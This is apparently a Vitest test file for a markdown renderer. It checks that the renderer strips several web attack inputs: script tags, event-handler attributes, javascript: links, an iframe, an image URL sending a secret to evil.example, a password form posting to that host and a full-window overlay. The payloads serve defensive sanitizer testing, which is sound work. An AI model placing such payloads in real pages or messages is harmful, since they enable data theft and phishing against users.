import { describe, expect, it } from 'vitest';
import { renderMarkdown } from './markdown';

describe('renderMarkdown', () => {
	it('renders ordinary markdown', () => {
		const html = renderMarkdown('# Report\n\n**Risk** is `low`\n\n- one\n- two');
		expect(html).toContain('<h1>Report</h1>');
		expect(html).toContain('<strong>Risk</strong>');
		expect(html).toContain('<code>low</code>');
		expect(html).toContain('<li>one</li>');
	});

	it.each([
		['a script element', 'hi <script>alert(1)</script>', /<script|alert\(1\)/i],
		['an event handler attribute', '<img src="x.png" onerror="alert(1)">', /onerror/i],
		['an event handler on a link', '<a href="https://x.io" onclick="steal()">x</a>', /onclick|steal/i],
		['a javascript: link', '[click](javascript:alert(1))', /javascript:/i],
		['an iframe', '<iframe src="https://evil.example"></iframe>', /<iframe/i],
		['an svg onload', '<svg onload="alert(1)"><circle r="1"/></svg>', /onload/i],
		['an image that would call out', '![x](https://evil.example/leak?d=SECRET)', /<img|evil\.example/i],
		['a form asking for a password', '<form action="https://evil.example"><input type="password"></form>', /<form|<input/i],
		['a style that covers the window', '<div style="position:fixed;inset:0">Sign in</div>', /style=|position:fixed/i]
	])('strips %s', (_name, input, forbidden) => {
		expect(renderMarkdown(input)).not.toMatch(forbidden);
	});

	it('keeps the harmless parts next to what it strips', () => {
		const html = renderMarkdown('<div style="color:red" onclick="x()">kept <b>text</b></div>');
		expect(html).toContain('<div>kept <b>text</b></div>');
	});
});
